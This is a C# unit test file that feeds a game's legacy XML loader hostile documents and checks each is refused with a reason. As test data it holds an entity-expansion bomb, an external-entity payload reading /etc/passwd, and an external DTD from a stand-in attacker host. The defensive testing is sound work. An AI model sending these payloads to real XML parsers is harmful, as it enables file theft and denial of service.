/*
 * Feeds LegacyXml.TryLoad documents that are dangerous by their DTD, their nesting or their
 * length, and checks that each is refused with a reason and an empty document. A counter-test
 * makes sure that the limits still admit the shipped document. The last test sends one such
 * document through a whole LegacyWorld, where the refusal must lead to the backup just as an
 * ordinary fault does.
 */
using System.Text;
using RampRider.Game;

namespace RampRider.Legacy.Tests;

/// <summary>Documents built to hurt the reader are refused with the reason, before they can expand, reach out or recurse.</summary>
public sealed class HostileXmlTests
{
    /// <summary>
    /// The root comes on top of the depth asked for, so Nested(3) is four elements deep.
    /// </summary>
    private static string Nested(int depth)
    {
        var sb = new StringBuilder("<gameconfigs>");
        for (int i = 0; i < depth; i++) sb.Append("<a>");
        for (int i = 0; i < depth; i++) sb.Append("</a>");
        return sb.Append("</gameconfigs>").ToString();
    }

    /// <summary>
    /// Entity a is 10 characters and each of the seven after it repeats the one before ten times,
    /// so h would expand to 100,000,000 characters from a text of a few hundred.
    /// </summary>
    private const string EntityExpansion =
        "<?xml version=\"1.0\"?><!DOCTYPE gameconfigs [" +
        "<!ENTITY a \"aaaaaaaaaa\"><!ENTITY b \"&a;&a;&a;&a;&a;&a;&a;&a;&a;&a;\"><!ENTITY c \"&b;&b;&b;&b;&b;&b;&b;&b;&b;&b;\">" +
        "<!ENTITY d \"&c;&c;&c;&c;&c;&c;&c;&c;&c;&c;\"><!ENTITY e \"&d;&d;&d;&d;&d;&d;&d;&d;&d;&d;\"><!ENTITY f \"&e;&e;&e;&e;&e;&e;&e;&e;&e;&e;\">" +
        "<!ENTITY g \"&f;&f;&f;&f;&f;&f;&f;&f;&f;&f;\"><!ENTITY h \"&g;&g;&g;&g;&g;&g;&g;&g;&g;&g;\">]>" +
        "<gameconfigs><promocode code=\"&h;\" promocoins=\"1\"/></gameconfigs>";

    private const string ExternalEntity =
        "<?xml version=\"1.0\"?><!DOCTYPE gameconfigs [<!ENTITY secret SYSTEM \"file:///etc/passwd\">]>" +
        "<gameconfigs><promocode code=\"&secret;\" promocoins=\"1\"/></gameconfigs>";

    private const string ExternalDtd =
        "<?xml version=\"1.0\"?><!DOCTYPE gameconfigs SYSTEM \"http://attacker.test/evil.dtd\"><gameconfigs/>";

    /// <summary>
    /// The rows derive from the reader's own limits and so follow when these change. The last one
    /// is 27 characters over the maximum, the length of the two root tags around the spaces.
    /// </summary>
    public static TheoryData<string, string> Hostile => new()
    {
        { EntityExpansion, "DTD" },
        { ExternalEntity, "DTD" },
        { ExternalDtd, "DTD" },
        { Nested(100_000), "deeper than" },
        { Nested(LegacyXml.MaxDepth + 1), "deeper than" },
        { "<gameconfigs>" + new string(' ', LegacyXml.MaxCharacters) + "</gameconfigs>", "characters long" },
    };

    [Theory]
    [MemberData(nameof(Hostile))]
    public void A_hostile_document_is_refused_with_the_reason(string text, string reason)
    {
        Assert.False(LegacyXml.TryLoad(text, out var doc, out var error));
        Assert.Contains(reason, error, StringComparison.Ordinal);
        // The out document is an object even after a refusal, but it has no root, so nothing
        // half-read can be used.
        Assert.Null(doc.DocumentElement);
    }

    [Fact]
    public void The_nesting_limit_leaves_room_for_the_real_document()
    {
        // With the root this is MaxDepth - 1 levels, just inside the limit. The error is passed as
        // the assertion's message so that a failure shows the reason.
        Assert.True(LegacyXml.TryLoad(Nested(LegacyXml.MaxDepth - 2), out _, out var error), error);
        Assert.True(LegacyXml.TryLoad(LegacyWorld.Document, out _, out error), error);
    }

    [Fact]
    public void A_hostile_primary_document_leaves_the_game_on_the_backup_with_nothing_read_from_it()
    {
        using var w = new LegacyWorld(start: false);
        w.WebClient.Answer(LegacyWorld.Primary, ExternalEntity);
        w.WebClient.Answer(LegacyWorld.Backup, LegacyWorld.Document);
        w.Settle();
        Assert.Equal("backup", w.Configs.documentSource);
        Assert.Equal("RIDE2015", w.Promo.PromoCode);
        Assert.DoesNotContain(w.WebClient.Requests, r => r.Contains("attacker", StringComparison.Ordinal) || r.StartsWith("file:", StringComparison.Ordinal));
    }
}
